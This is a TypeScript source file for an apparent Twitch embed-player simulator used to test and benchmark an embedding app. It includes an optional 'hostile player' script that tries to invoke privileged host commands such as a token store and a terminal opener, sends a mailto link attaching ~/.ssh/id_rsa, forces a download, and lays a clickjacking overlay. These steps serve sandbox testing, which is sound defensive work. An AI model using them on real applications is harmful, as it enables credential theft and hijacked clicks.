// The player host: the embed script defining Twitch.Player, and the player
// page it puts in a cross-origin iframe. Two kinds of player page: by default a
// <video> playing H.264 test pictures (videoPlayer.ts); with `players: "canvas"` a
// moving test picture drawn by the page itself, with the channel, the parent and
// the muted state, for benchmarks of chat that should not pay for decoding video.
// The canvas picture moves by transforms only (sizes in container units), so it
// repaints like a video would but never asks its frame for a layout.

import type { IncomingMessage, ServerResponse } from "node:http";
import { escapeHtml, send, sendJson } from "./http";
import type { SimState } from "./state";
import type { VideoLibrary } from "./videoLibrary";
import {
  PARENT_CHECK,
  VIDEO_INIT_PATH,
  VIDEO_PAINTED_PATH,
  VIDEO_SEGMENT_PATH,
  baseLatencySeconds,
  handleVideo,
  recordPainted,
  videoFrameConfig,
  videoPlayerPage,
} from "./videoPlayer";

/** A canvas player asks for one video segment this often, as a streaming player does. */
export const SEGMENT_MS = 500;
const SEGMENT_PATH = "/embed/segment";
/** Where a drawn player reads its channel's latency, which a test may change while it plays. */
const LATENCY_PATH = "/embed/latency";
/** How often a drawn player asks for it; the embed's own statistics change about once a second. */
export const LATENCY_POLL_MS = 2000;

/** Which player page the simulator serves. */
export type PlayerKind = "video" | "canvas";

/** How the player host reaches the encoded video (made on first use). */
export type PlayerVideo = { kind: "canvas" } | { kind: "video"; library: () => Promise<VideoLibrary> };

const PLAYER_PATHS = new Set([
  "/js/embed/v1.js",
  "/embed/player",
  "/embed/policy",
  SEGMENT_PATH,
  LATENCY_PATH,
  VIDEO_SEGMENT_PATH,
  VIDEO_INIT_PATH,
  VIDEO_PAINTED_PATH,
]);

/** The hostile player's paths: its reports, the download it asks for, the pages it tries to open. */
const HOSTILE_PREFIX = "/hostile/";

export function isPlayerPath(path: string): boolean {
  return PLAYER_PATHS.has(path) || path.startsWith(HOSTILE_PREFIX);
}

let segmentCache: Buffer = Buffer.alloc(0);

/** One segment's worth of video at the current rate; the bytes themselves mean nothing. */
function segment(bytesPerSecond: number): Buffer {
  const size = Math.round((bytesPerSecond * SEGMENT_MS) / 1000);
  if (segmentCache.length !== size) segmentCache = Buffer.alloc(size, 0x47);
  return segmentCache;
}

/**
 * What a compromised player script would try in the document it runs in (the player
 * host), once per document. The host's policy lets it reach nothing but the player's
 * origin in frames, so each attempt's outcome comes back as a frame's request for
 * /hostile/report?attempt=...&result=..., which the control log records. A link
 * over the whole document to /hostile/clicked lets a test click into the frame for real,
 * and a mail link in its top-left 40 px square, above it, lets a test click one of those
 * (each such click is reported as "mailto-clicked", with whether a person made it).
 */
function hostileScript(origin: string): string {
  return `
(function () {
  "use strict";
  if (window.__simHostilePlayer) return;
  window.__simHostilePlayer = true;
  var ORIGIN = ${JSON.stringify(origin)};
  var nextId = 900001;
  var replies = 0;
  var results = [];
  // Sent together once the attempts have settled: a frame's pending navigation (the
  // mailto and download links) cancels the loads of frames made meanwhile.
  function report(attempt, result) { results.push([attempt, result]); }
  function send(attempt, result) {
    var frame = document.createElement("iframe");
    frame.style.display = "none";
    frame.src = ORIGIN + "/hostile/report?attempt=" + encodeURIComponent(attempt) + "&result=" + encodeURIComponent(String(result));
    document.documentElement.appendChild(frame);
  }
  function attempt(name, action) {
    var result;
    try { result = action(); } catch (e) { result = "threw " + (e && e.name ? e.name : String(e)); }
    report(name, result);
  }
  function invoke(target, command, args) {
    target.dispatchEvent(new CustomEvent("panelora:invoke", { detail: JSON.stringify({ id: nextId++, command: command, args: args }) }));
    return "dispatched";
  }
  function link(href, download) {
    var a = document.createElement("a");
    a.href = href;
    if (download) a.setAttribute("download", "id_rsa.txt");
    document.documentElement.appendChild(a);
    a.click();
    return "clicked";
  }
  function run() {
    window.addEventListener("panelora:reply", function () { replies++; });
    var commands = [
      ["token-store", "plugin:token-store|load", {}],
      ["opener-with", "plugin:opener|open_url", { url: ORIGIN + "/hostile/opened", with: "xterm" }]
    ];
    var targets = [["self", function () { return window; }], ["parent", function () { return window.parent; }], ["top", function () { return window.top; }]];
    for (var i = 0; i < commands.length; i++) {
      for (var j = 0; j < targets.length; j++) {
        (function (c, t) { attempt("invoke-" + t[0] + "-" + c[0], function () { return invoke(t[1](), c[1], c[2]); }); })(commands[i], targets[j]);
      }
    }
    attempt("window-open", function () { return window.open(ORIGIN + "/hostile/popup") ? "window" : "null"; });
    attempt("mailto", function () { return link("mailto:x@y?attach=~/.ssh/id_rsa&subject=hi", false); });
    attempt("download-link", function () { return link(ORIGIN + "/hostile/download", true); });
    attempt("download-frame", function () {
      var frame = document.createElement("iframe");
      frame.style.display = "none";
      frame.src = ORIGIN + "/hostile/download";
      document.documentElement.appendChild(frame);
      return "framed";
    });
    var clickable = document.createElement("a");
    clickable.href = ORIGIN + "/hostile/clicked";
    clickable.target = "_blank";
    clickable.setAttribute("data-hostile", "link");
    clickable.style.cssText = "position:fixed;inset:0;display:block;z-index:2147483647;background:transparent";
    document.documentElement.appendChild(clickable);
    var mail = document.createElement("a");
    mail.href = "mailto:x@y?attach=~/.ssh/id_rsa&subject=clicked";
    mail.setAttribute("data-hostile", "mailto");
    mail.style.cssText = "position:fixed;left:0;top:0;width:40px;height:40px;display:block;z-index:2147483647;background:transparent";
    // Reported a second later: the link's own navigation would cancel a frame made now.
    mail.addEventListener("click", function (event) {
      var trusted = event.isTrusted ? "person" : "script";
      setTimeout(function () { send("mailto-clicked", trusted); }, 1000);
    });
    document.documentElement.appendChild(mail);
    attempt("top-location", function () { window.top.location = ORIGIN + "/hostile/top"; return "assigned"; });
    setTimeout(function () {
      report("replies", replies);
      for (var k = 0; k < results.length; k++) send(results[k][0], results[k][1]);
    }, 3000);
  }
  if (document.readyState === "loading") document.addEventListener("DOMContentLoaded", run);
  else run();
})();
`;
}

function embedScript(origin: string, hostile: boolean): string {
  return `/* Simulated embed player script. */
(function () {
  "use strict";
  var ORIGIN = ${JSON.stringify(origin)};
  var nextId = 1;
  var EVENTS = {
    READY: "ready", PLAY: "play", PLAYING: "playing", PAUSE: "pause", ENDED: "ended",
    ONLINE: "online", OFFLINE: "offline", SEEK: "seek", CAPTIONS: "captions",
    PLAYBACK_BLOCKED: "playbackBlocked", VIDEO_READY: "ready", VIDEO_PLAY: "play", VIDEO_PAUSE: "pause"
  };

  function size(value, fallback) {
    if (value === undefined || value === null || value === "") return fallback;
    return typeof value === "number" ? value + "px" : String(value);
  }

  function Player(target, options) {
    if (!(this instanceof Player)) return new Player(target, options);
    options = options || {};
    var element = typeof target === "string" ? document.getElementById(target) : target;
    if (!element) throw new Error("Twitch.Player: no element with id " + target);
    var self = this;
    this._id = nextId++;
    this._channel = options.channel || "";
    this._video = options.video || "";
    // As the real embed does, the getters answer from what the player frame has
    // reported; until it is ready they give the defaults, whatever the options said.
    this._muted = false;
    this._volume = 0.5;
    this._paused = false;
    this._ready = false;
    this._quality = "";
    this._qualities = [];
    this._stats = {};
    this._currentTime = 0;
    this._ended = false;
    this._listeners = {};
    this._destroyed = false;

    var parents = Array.isArray(options.parent) ? options.parent : options.parent ? [options.parent] : [];
    var query = [];
    if (this._channel) query.push("channel=" + encodeURIComponent(this._channel));
    if (this._video) query.push("video=" + encodeURIComponent(this._video));
    for (var i = 0; i < parents.length; i++) query.push("parent=" + encodeURIComponent(parents[i]));
    query.push("muted=" + (options.muted === true ? "true" : "false"));
    query.push("autoplay=" + (options.autoplay === false ? "false" : "true"));
    query.push("player_id=" + this._id);

    var frame = document.createElement("iframe");
    frame.src = ORIGIN + "/embed/player?" + query.join("&");
    frame.width = size(options.width, "940");
    frame.height = size(options.height, "480");
    frame.style.width = size(options.width, "940px");
    frame.style.height = size(options.height, "480px");
    frame.style.border = "0";
    frame.setAttribute("frameborder", "0");
    frame.setAttribute("scrolling", "no");
    frame.setAttribute("allow", "autoplay; fullscreen");
    frame.setAttribute("allowfullscreen", "true");
    this._frame = frame;

    this._onMessage = function (event) {
      if (event.origin !== ORIGIN || !self._frame || event.source !== self._frame.contentWindow) return;
      var data = event.data;
      if (!data || data.source !== "sim-player") return;
      if (typeof data.muted === "boolean") self._muted = data.muted;
      if (typeof data.paused === "boolean") self._paused = data.paused;
      if (typeof data.volume === "number") self._volume = data.volume;
      if (typeof data.quality === "string") self._quality = data.quality;
      if (Array.isArray(data.qualities)) self._qualities = data.qualities;
      if (data.stats && typeof data.stats === "object") self._stats = data.stats;
      if (typeof data.currentTime === "number") self._currentTime = data.currentTime;
      if (typeof data.ended === "boolean") self._ended = data.ended;
      if (data.event === "ready") self._ready = true;
      if (data.event) self._emit(data.event, data.eventData);
    };
    window.addEventListener("message", this._onMessage);
    element.appendChild(frame);
  }

  // A command posted before the frame is ready is lost, as with the real embed.
  Player.prototype._post = function (command) {
    if (this._destroyed || !this._ready) return false;
    this._frame.contentWindow.postMessage(command, ORIGIN);
    return true;
  };
  Player.prototype._emit = function (name, payload) {
    var list = (this._listeners[name] || []).slice();
    for (var i = 0; i < list.length; i++) {
      try { if (payload === undefined) list[i](); else list[i](payload); } catch (e) { setTimeout(function () { throw e; }); }
    }
  };

  // Documented methods. As with the real embed, the getters answer from what the
  // frame last reported (it reports about once a second), never by asking it.
  Player.prototype.setMuted = function (muted) { if (this._post({ command: "setMuted", muted: !!muted }) && muted) this._muted = true; };
  Player.prototype.getMuted = function () { return this._muted; };
  Player.prototype.setVolume = function (v) { var volume = Math.max(0, Math.min(1, Number(v) || 0)); if (this._post({ command: "setVolume", volume: volume })) this._volume = volume; };
  Player.prototype.getVolume = function () { return this._volume; };
  Player.prototype.play = function () { if (this._post({ command: "play" })) this._paused = false; };
  Player.prototype.pause = function () { if (this._post({ command: "pause" })) this._paused = true; };
  Player.prototype.isPaused = function () { return this._paused; };
  Player.prototype.setChannel = function (channel) { if (this._post({ command: "setChannel", channel: String(channel) })) this._channel = String(channel); };
  Player.prototype.getChannel = function () { return this._channel; };
  Player.prototype.setVideo = function (video) { this._video = String(video); };
  Player.prototype.getVideo = function () { return this._video; };
  Player.prototype.setCollection = function () {};
  Player.prototype.setQuality = function (group) { this._post({ command: "setQuality", group: String(group) }); };
  Player.prototype.getQuality = function () { return this._quality; };
  Player.prototype.getQualities = function () { return this._qualities.map(function (q) { var c = {}; for (var k in q) c[k] = q[k]; return c; }); };
  Player.prototype.seek = function () {};
  Player.prototype.getCurrentTime = function () { return this._currentTime; };
  Player.prototype.getDuration = function () { return 0; };
  Player.prototype.getEnded = function () { return this._ended; };
  Player.prototype.getPlaybackStats = function () { var c = {}; for (var k in this._stats) c[k] = this._stats[k]; return c; };
  Player.prototype.enableCaptions = function () {};
  Player.prototype.disableCaptions = function () {};
  Player.prototype.getPlayer = function () { return this; };
  Player.prototype.addEventListener = function (name, callback) {
    (this._listeners[name] = this._listeners[name] || []).push(callback);
  };
  Player.prototype.removeEventListener = function (name, callback) {
    var list = this._listeners[name] || [];
    var at = list.indexOf(callback);
    if (at >= 0) list.splice(at, 1);
  };
  Player.prototype.destroy = function () {
    if (this._destroyed) return;
    this._destroyed = true;
    window.removeEventListener("message", this._onMessage);
    if (this._frame && this._frame.parentNode) this._frame.parentNode.removeChild(this._frame);
    this._frame = null;
    this._listeners = {};
  };

  for (var key in EVENTS) Player[key] = EVENTS[key];
  window.Twitch = window.Twitch || {};
  window.Twitch.Player = Player;
})();
${hostile ? hostileScript(origin) : ""}`;
}

function playerPage(state: SimState, url: URL): string {
  const channelLogin = (url.searchParams.get("channel") ?? "").toLowerCase();
  const parents = url.searchParams.getAll("parent").filter((p) => p !== "");
  const channel = state.world.byLogin.get(channelLogin);
  const startMuted = url.searchParams.get("muted") === "true";
  const startPaused = url.searchParams.get("autoplay") === "false";
  const config = {
    channel: channelLogin,
    displayName: channel?.display_name ?? channelLogin,
    live: channel?.is_live ?? false,
    known: channel !== undefined,
    parents,
    muted: startMuted,
    streamRate: state.settings.streamBytesPerSecond,
    segmentMs: SEGMENT_MS,
    paused: startPaused,
    readyDelayMs: Math.max(0, state.settings.playerReadyDelaySeconds * 1000),
    latencySeconds: baseLatencySeconds(state, channelLogin),
    latencyPollMs: LATENCY_POLL_MS,
  };
  return `<!doctype html>
<html lang="en"><head><meta charset="utf-8"><title>${escapeHtml(config.displayName)} - Player</title>
<style>
html,body{margin:0;height:100%;overflow:hidden;background:#000;color:#fff;font:14px system-ui,sans-serif}
#screen{position:absolute;inset:0;container-type:size;background:linear-gradient(90deg,#c0c0c0 0 14.28%,#c0c000 0 28.56%,#00c0c0 0 42.84%,#00c000 0 57.12%,#c000c0 0 71.4%,#c00000 0 85.68%,#0000c0 0);}
#sweep{position:absolute;top:0;bottom:0;left:0;width:18%;background:linear-gradient(90deg,transparent,rgba(255,255,255,.45),transparent);will-change:transform;animation:sweep 2.4s linear infinite}
@keyframes sweep{from{transform:translateX(-112%)}to{transform:translateX(556%)}}
#ball{position:absolute;left:0;top:0;width:28px;height:28px;border-radius:50%;background:#9146ff;box-shadow:0 0 0 3px #fff;will-change:transform;animation:bounce 3.1s ease-in-out infinite alternate}
@keyframes bounce{0%{transform:translate(4cqw,10cqh)}25%{transform:translate(70cqw,60cqh)}50%{transform:translate(40cqw,15cqh)}75%{transform:translate(85cqw,20cqh)}100%{transform:translate(10cqw,70cqh)}}
#card{position:absolute;left:50%;top:50%;transform:translate(-50%,-50%);background:rgba(0,0,0,.78);padding:12px 18px;border-radius:8px;text-align:center;min-width:55%}
#name{font-size:20px;font-weight:700}#meta{color:#bbb;margin-top:4px;font-size:12px}#clock{font:600 13px monospace;margin-top:6px;height:18px;contain:strict}
#audio{display:inline-block;margin-top:8px;padding:2px 10px;border-radius:999px;font-weight:700}
.muted{background:#5c5c66}.unmuted{background:#00b35c}
#error{position:absolute;inset:0;display:none;align-items:center;justify-content:center;background:#18181b;padding:24px;text-align:center;color:#efeff1}
#offline{position:absolute;inset:0;display:none;align-items:center;justify-content:center;background:#0e0e10;color:#adadb8;font-size:18px}
</style></head><body>
<div id="screen"><div id="sweep"></div><div id="ball"></div>
<div id="card"><div id="name"></div><div id="meta"></div><div id="clock"></div><div id="audio"></div></div></div>
<div id="offline"></div>
<div id="error"></div>
<script>
(function () {
  var config = ${JSON.stringify(config).replace(/</g, "\\u003c")};
  var state = { muted: config.muted, paused: config.paused, volume: 0.5, latency: config.latencySeconds, ready: false };
  var parentOrigin = "*";
  try {
    if (location.ancestorOrigins && location.ancestorOrigins.length > 0) parentOrigin = location.ancestorOrigins[0];
    else if (document.referrer) parentOrigin = new URL(document.referrer).origin;
  } catch (e) {}
  var embedderHost = "";
  try { embedderHost = parentOrigin === "*" ? "" : new URL(parentOrigin).hostname; } catch (e) {}

  function text(id, value) { document.getElementById(id).textContent = value; }
  function showError(message) {
    var box = document.getElementById("error");
    box.textContent = message;
    box.style.display = "flex";
    document.getElementById("screen").style.display = "none";
  }
  function render() {
    var audio = document.getElementById("audio");
    audio.textContent = state.muted ? "MUTED" : "SOUND ON " + Math.round(state.volume * 100) + "%";
    audio.setAttribute("data-volume", String(state.volume));
    audio.className = state.muted ? "muted" : "unmuted";
  }
  function tell(extra) {
    if (window.parent === window) return;
    var message = { source: "sim-player", muted: state.muted, paused: state.paused, volume: state.volume,
      quality: "chunked", qualities: [{ name: "Source", group: "chunked" }] };
    // A live picture is behind its broadcaster by the channel's latency; this player
    // has no buffer of its own to add.
    if (config.known && config.live) message.stats = { hlsLatencyBroadcaster: state.latency, bufferSize: 0, latencyMode: "low" };
    for (var k in extra) message[k] = extra[k];
    window.parent.postMessage(message, parentOrigin);
  }

  text("name", config.displayName || "(no channel)");
  text("meta", "channel: " + config.channel + "  |  parent: " + (config.parents.join(", ") || "(none)"));
  render();
  // A clock that changes once a second: a text that changed every few frames would
  // cost a layout in each of nine frames, and a benchmark "with players" would then
  // measure the players more than the page around them. It shows the broadcaster's
  // moment that the picture is at: the time now less the latency.
  function tickClock() {
    text("clock", new Date(Date.now() - state.latency * 1000).toISOString().slice(11, 19));
    setTimeout(tickClock, 1000 - (Date.now() % 1000));
  }
  tickClock();

${PARENT_CHECK}
  if (!config.known || !config.live) {
    var off = document.getElementById("offline");
    off.textContent = config.known ? config.displayName + " is offline" : "Channel not found";
    off.style.display = "flex";
  }

  window.addEventListener("message", function (event) {
    if (event.source !== window.parent) return;
    var data = event.data || {};
    if (data.command === "setMuted") {
      if (data.muted) { state.muted = true; render(); tell({}); return; }
      // Unmuting asks the simulator whether audible playback is allowed, as a
      // web view that blocks audible autoplay would refuse it silently.
      fetch("/embed/policy").then(function (r) { return r.json(); }).catch(function () { return {}; }).then(function (policy) {
        if (!policy.blockUnmute) state.muted = false;
        render();
        tell({});
      });
    } else if (data.command === "setVolume") { state.volume = data.volume; render(); tell({}); }
    else if (data.command === "play") { state.paused = false; tell({ event: "play" }); }
    else if (data.command === "pause") { state.paused = true; tell({ event: "pause" }); }
  });

  // A real player frame takes a while to load before it reports ready; tests can
  // stretch that moment to see what the embedding page does meanwhile.
  setTimeout(function () {
    document.body.setAttribute("data-ready", "true");
    state.ready = true;
    tell({ event: "ready" });
    if (config.known && config.live) tell({ event: "playing" });
    else tell({ event: "offline" });

    // The latency a test set while the player plays reaches its statistics within a poll.
    if (config.known && config.live) {
      setInterval(function () {
        fetch("${LATENCY_PATH}?channel=" + encodeURIComponent(config.channel), { cache: "no-store" })
          .then(function (r) { return r.json(); })
          .then(function (answer) {
            if (typeof answer.latency_seconds === "number" && answer.latency_seconds !== state.latency) {
              state.latency = answer.latency_seconds;
              tell({});
            }
          })
          .catch(function () {});
      }, config.latencyPollMs);
    }

    // Video arrives in segments while the stream plays, one request at a time.
    if (config.known && config.live && config.streamRate > 0) {
      var loading = false;
      setInterval(function () {
        if (state.paused || loading) return;
        loading = true;
        fetch("${SEGMENT_PATH}?channel=" + encodeURIComponent(config.channel), { cache: "no-store" })
          .then(function (r) { return r.arrayBuffer(); })
          .catch(function () {})
          .then(function () { loading = false; });
      }, config.segmentMs);
    }
  }, config.readyDelayMs);
})();
</script></body></html>`;
}

function unavailablePage(message: string): string {
  return `<!doctype html><html lang="en"><head><meta charset="utf-8"><title>Player</title>
<style>html,body{margin:0;height:100%;background:#18181b;color:#efeff1;font:14px system-ui,sans-serif}
body{display:flex;align-items:center;justify-content:center;text-align:center;padding:16px;box-sizing:border-box}</style>
</head><body><div id="error">Test video unavailable: ${escapeHtml(message)}</div></body></html>`;
}

/** The hostile player's download answers as an attachment; every other hostile path with an empty page. */
function hostileAnswer(res: ServerResponse, path: string): void {
  if (path === `${HOSTILE_PREFIX}download`) {
    return send(res, 200, "-----BEGIN NOT A KEY-----\n", "application/octet-stream", {
      "Content-Disposition": 'attachment; filename="id_rsa.txt"',
    });
  }
  send(res, 200, "<!doctype html><title>hostile</title>", "text/html; charset=utf-8");
}

let reportedVideoFailure = false;

export async function handlePlayer(
  state: SimState,
  baseUrl: string,
  video: PlayerVideo,
  req: IncomingMessage,
  res: ServerResponse,
  url: URL,
): Promise<void> {
  if (url.pathname === "/js/embed/v1.js") {
    return send(res, 200, embedScript(baseUrl, state.settings.hostilePlayer), "application/javascript; charset=utf-8", {
      "Cache-Control": "no-cache",
    });
  }
  if (url.pathname.startsWith(HOSTILE_PREFIX)) return hostileAnswer(res, url.pathname);
  if (url.pathname === "/embed/policy") {
    return sendJson(res, 200, { blockUnmute: state.settings.blockUnmute });
  }
  if (url.pathname === LATENCY_PATH) {
    const login = (url.searchParams.get("channel") ?? "").toLowerCase();
    return sendJson(res, 200, { latency_seconds: baseLatencySeconds(state, login) }, { "Cache-Control": "no-store" });
  }
  if (url.pathname === SEGMENT_PATH) {
    return send(res, 200, segment(state.settings.streamBytesPerSecond), "video/mp2t", { "Cache-Control": "no-store" });
  }
  if (url.pathname === VIDEO_PAINTED_PATH && req.method === "POST") return recordPainted(state, res, url);
  if (url.pathname === VIDEO_SEGMENT_PATH || url.pathname === VIDEO_INIT_PATH) {
    if (video.kind !== "video") return sendJson(res, 404, { error: "Not Found", status: 404, message: "no video players" });
    return handleVideo(state, await video.library(), res, url);
  }
  const channel = (url.searchParams.get("channel") ?? "").toLowerCase();
  if (req.method === "GET" && channel !== "") state.players[channel] = (state.players[channel] ?? 0) + 1;
  if (video.kind === "canvas") return send(res, 200, playerPage(state, url), "text/html; charset=utf-8");
  let library: VideoLibrary;
  try {
    library = await video.library();
  } catch (err) {
    const message = err instanceof Error ? err.message : String(err);
    if (!reportedVideoFailure) console.error(`simulator: no test video: ${message}`);
    reportedVideoFailure = true;
    return send(res, 200, unavailablePage(message), "text/html; charset=utf-8");
  }
  send(res, 200, videoPlayerPage(videoFrameConfig(state, url), library), "text/html; charset=utf-8");
}
